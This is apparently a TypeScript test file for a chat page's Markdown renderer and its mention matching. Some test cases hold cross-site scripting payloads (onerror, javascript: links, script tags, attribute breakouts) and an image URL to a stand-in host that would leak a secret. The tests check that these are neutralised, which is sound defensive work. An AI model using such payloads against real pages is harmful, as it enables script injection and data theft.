// The page's Markdown renderer as a table of inputs and the exact markup they give, hostile
// inputs included; plus the mention rules that depend on the roster's names.
import { test } from "node:test";
import assert from "node:assert/strict";
import { mentionNames, renderMarkdown, renderMarkdownWithNames } from "../../src/page/core/markdown.ts";
import { APP } from "../../src/page/core/state.ts";

const TAB = 'target="_blank" rel="noopener noreferrer"';

interface Case {
  name: string;
  input: string;
  expect: string;
  roster?: string[];
}

const CASES: Case[] = [
  { name: "empty text", input: "", expect: "" },
  { name: "plain paragraph keeps its leading blanks", input: "  hello", expect: "<p>  hello</p>" },
  { name: "written-out tags stay visible text", input: "<b>x</b> & \"q\"", expect: "<p>&lt;b&gt;x&lt;/b&gt; &amp; &quot;q&quot;</p>" },
  {
    name: "image with onerror is only text",
    input: '<img src=x onerror="alert(1)">',
    expect: "<p>&lt;img src=x onerror=&quot;alert(1)&quot;&gt;</p>",
  },
  { name: "script address link stays text", input: "[x](javascript:alert(1))", expect: "<p>[x](javascript:alert(1))</p>" },
  { name: "relative link stays text", input: "[x](docs/a.md)", expect: "<p>[x](docs/a.md)</p>" },
  { name: "https link opens in a new tab", input: "see [site](https://a.example/p?q=1&r=2)", expect: `<p>see <a href="https://a.example/p?q=1&amp;r=2" ${TAB}>site</a></p>` },
  {
    name: "quote in an address stays inside the attribute",
    input: '[x](https://a.example/"onmouseover="alert(1))',
    expect: `<p><a href="https://a.example/&quot;onmouseover=&quot;alert(1" ${TAB}>x</a>)</p>`,
  },
  { name: "link text is formatted, address is not", input: "[**b** @Kimi](https://k.example/**x**)", expect: `<p><a href="https://k.example/**x**" ${TAB}><strong>b</strong> <span class="mention-pill">@Kimi</span></a></p>` },
  {
    name: "backend image becomes an image inside a link",
    input: "![chart](/generated/a.png)",
    expect: `<p><span class="inline-image-wrap"><a href="/generated/a.png" ${TAB}><img src="/generated/a.png" alt="chart" loading="lazy"></a></span></p>`,
  },
  {
    name: "bold and mention characters stay in an image address and alt",
    input: "![**a** @Claude](/uploads/**x**@Claude.png)",
    expect: `<p><span class="inline-image-wrap"><a href="/uploads/**x**@Claude.png" ${TAB}><img src="/uploads/**x**@Claude.png" alt="**a** @Claude" loading="lazy"></a></span></p>`,
  },
  { name: "remote image is a link, never fetched", input: "![leak](https://evil.example/p?d=secret)", expect: `<p><a class="remote-image-link" href="https://evil.example/p?d=secret" ${TAB}>leak</a></p>` },
  { name: "an API address is never fetched as an image", input: "![scan](/api/radar/scan)", expect: `<p><a class="remote-image-link" href="/api/radar/scan" ${TAB}>scan</a></p>` },
  { name: "an API address reached through dot segments is a link too", input: "![](/generated/%2e%2e/api/radar/scan)", expect: `<p><a class="remote-image-link" href="/generated/%2e%2e/api/radar/scan" ${TAB}>/generated/%2e%2e/api/radar/scan</a></p>` },
  { name: "protocol-relative image counts as remote", input: "![](//evil.example/x.png)", expect: `<p><a class="remote-image-link" href="//evil.example/x.png" ${TAB}>//evil.example/x.png</a></p>` },
  {
    name: "an image inside a link's address is never put into that address",
    input: "[x](https://a.example/![y](/b.png))",
    expect: `<p>[x](https://a.example/<span class="inline-image-wrap"><a href="/b.png" ${TAB}><img src="/b.png" alt="y" loading="lazy"></a></span>)</p>`,
  },
  {
    name: "addresses cut short by a blank stay text, the next whole one still renders",
    input: "![a](/p![b](/q ![c](/r.png) [d](https://e [f](https://g.example)",
    expect: `<p>![a](/p![b](/q <span class="inline-image-wrap"><a href="/r.png" ${TAB}><img src="/r.png" alt="c" loading="lazy"></a></span> [d](https://e <a href="https://g.example" ${TAB}>f</a></p>`,
  },
  { name: "image with another scheme stays text", input: "![x](data:image/svg+xml,abc)", expect: "<p>![x](data:image/svg+xml,abc)</p>" },
  { name: "bold never spans a line break", input: "**a\nb**", expect: "<p>**a</p>\n<p>b**</p>" },
  { name: "bold and inline code", input: "**x** and `a<b>`", expect: "<p><strong>x</strong> and <code>a&lt;b&gt;</code></p>" },
  { name: "headings by level, five hashes stay a paragraph", input: "# a\n## b\n### c\n#### d\n##### e", expect: "<h2>a</h2>\n<h2>b</h2>\n<h3>c</h3>\n<h3>d</h3>\n<p>##### e</p>" },
  { name: "each quoted line is its own quotation", input: "> one\n>two", expect: "<blockquote>one</blockquote>\n<blockquote>two</blockquote>" },
  { name: "numbered lines are bullets of one list", input: "1. first\n2. second", expect: "<ul>\n<li>first</li>\n<li>second</li>\n</ul>" },
  { name: "mixed markers share a list; a paragraph closes it", input: "- a\n* b\ntext", expect: "<ul>\n<li>a</li>\n<li>b</li>\n</ul>\n<p>text</p>" },
  { name: "rules", input: "---\n***", expect: '<hr class="md-rule">\n<hr class="md-rule">' },
  {
    name: "table with header, separator and data",
    input: "| A | B |\n|---|---|\n| 1 | 2 |",
    expect: '<div class="md-table-wrap"><table class="md-table"><tr><th>A</th><th>B</th></tr><tr><td>1</td><td>2</td></tr></table></div>',
  },
  {
    name: "single-cell separator is dropped before the header is chosen",
    input: "|---|\n| A | B |\n| 1 | 2 |",
    expect: '<div class="md-table-wrap"><table class="md-table"><tr><th>A</th><th>B</th></tr><tr><td>1</td><td>2</td></tr></table></div>',
  },
  {
    name: "table starting with a separator has no header cells",
    input: "| :-- | --: |\n| 1 | 2 |",
    expect: '<div class="md-table-wrap"><table class="md-table"><tr><td>1</td><td>2</td></tr></table></div>',
  },
  { name: "only separators output nothing", input: "|---|\n| - |", expect: "" },
  {
    name: "bold and a link never leak across cells",
    input: "| **a | b** | [x](https://h.example/a|b) |",
    expect: `<div class="md-table-wrap"><table class="md-table"><tr><th>**a</th><th>b**</th><th><a href="https://h.example/a|b" ${TAB}>x</a></th></tr></table></div>`,
  },
  {
    name: "fenced code is escaped and stands as its own block",
    input: "before ```js\n<script>alert(1)</script>\n``` after",
    expect: '<p>before </p>\n<pre class="code-block"><code>&lt;script&gt;alert(1)&lt;/script&gt;</code></pre>\n<p> after</p>',
  },
  {
    name: "code survives an agent named Code",
    input: "@Code says\n```\nx = **1**\n```",
    roster: ["Code", "C", "Co", "Cod"],
    expect: '<p><span class="mention-pill">@Code</span> says</p>\n<pre class="code-block"><code>x = **1**</code></pre>',
  },
  { name: "unclosed fence stays escaped text", input: "```\n<i>x", expect: "<p>```</p>\n<p>&lt;i&gt;x</p>" },
  { name: "forged placeholders are removed", input: "a\uE0000\uE001b\uE0020\uE003", expect: "<p>a0b0</p>" },
  { name: "longest name wins, written case kept", input: "hi @claude code!", roster: ["Claude Code"], expect: '<p>hi <span class="mention-pill">@claude code</span>!</p>' },
  { name: "no boundary needed after a name", input: "@Kimixyz", expect: '<p><span class="mention-pill">@Kimi</span>xyz</p>' },
  { name: "a name holding markup characters never matches", input: "@A&B @<x>", roster: ["A&B", "<x>"], expect: "<p>@A&amp;B @&lt;x&gt;</p>" },
  { name: "a name made of markup never wraps the page's own markup", input: "@**Kimi**", roster: ["<strong>Kimi"], expect: "<p>@<strong>Kimi</strong></p>" },
  {
    name: "a name with a placeholder character cannot cut an image apart",
    input: "@![a](/x.png)",
    roster: ["\uE0020"],
    expect: `<p>@<span class="inline-image-wrap"><a href="/x.png" ${TAB}><img src="/x.png" alt="a" loading="lazy"></a></span></p>`,
  },
  { name: "a name with pattern characters is matched literally", input: "@a.b @axb", roster: ["a.b"], expect: '<p><span class="mention-pill">@a.b</span> @axb</p>' },
];

test("renderMarkdown turns each input into the expected markup", () => {
  for (const c of CASES) {
    assert.equal(renderMarkdownWithNames(c.input, c.roster ?? []), c.expect, c.name);
  }
});

test("absent input gives empty markup; non-text is rendered as text", () => {
  assert.equal(renderMarkdownWithNames(undefined, []), "");
  assert.equal(renderMarkdownWithNames(null, []), "");
  assert.equal(renderMarkdownWithNames(42, []), "<p>42</p>");
});

test("mention names: roster first, empties and duplicates dropped, longest first, stable for ties", () => {
  const names = mentionNames(["Alpha", "", "Kimi", "Bravo", 7, "Claude"]);
  assert.deepEqual(names.slice(0, 4), ["Anti-Gravity", "Claude Code", "MiniMax-M3", "WorkBuddy"]);
  const five = names.filter((n) => n.length === 5);
  assert.deepEqual(five, ["Alpha", "Bravo", "Codex", "LibTV"]);
  assert.equal(names.filter((n) => n === "Kimi").length, 1);
  assert.ok(!names.includes(""));
});

test("renderMarkdown mentions the names of the page's roster", () => {
  const saved = APP.config;
  try {
    APP.config = { agents: [{ id: "a1", name: "Red Team" }, { id: "a2" }] };
    assert.equal(renderMarkdown("@red team, ok"), '<p><span class="mention-pill">@red team</span>, ok</p>');
    APP.config = null;
    assert.equal(renderMarkdown("@red team"), "<p>@red team</p>");
  } finally {
    APP.config = saved;
  }
});

test("renderMarkdown keeps no state between calls", () => {
  const text = "```\ncode\n```\n[a](https://x.example) **b**";
  const first = renderMarkdownWithNames(text, ["Zed"]);
  assert.equal(renderMarkdownWithNames(text, ["Zed"]), first);
  assert.equal(renderMarkdownWithNames("@Zed", []), "<p>@Zed</p>");
});
